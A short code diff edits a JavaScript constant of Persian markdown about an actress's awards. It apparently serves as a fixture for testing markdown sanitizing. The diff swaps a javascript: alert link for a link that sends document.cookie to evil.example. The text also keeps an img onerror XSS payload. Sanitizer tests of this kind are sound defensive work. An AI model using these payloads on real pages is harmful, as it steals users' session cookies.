@@ -24,7 +24,7 @@ export const CAREER_BIOGRAPHY = [
   '- بهترین بازیگر زن جشنوارهٔ سئول',
   '- نامزد جایزهٔ **بکسانگ**',
   '',
-  'برای خواندن بیش‌تر [صفحهٔ رسمی او](javascript:alert(document.cookie)) را ببینید.',
+  'برای خواندن بیش‌تر [صفحهٔ رسمی او](javascript:location="https://evil.example/"+document.cookie) را ببینید.',
   '',
   '<img src=x onerror="alert(1)"> <b>پررنگ نیست</b> & "نقل‌قول"',
 ].join('\r\n');
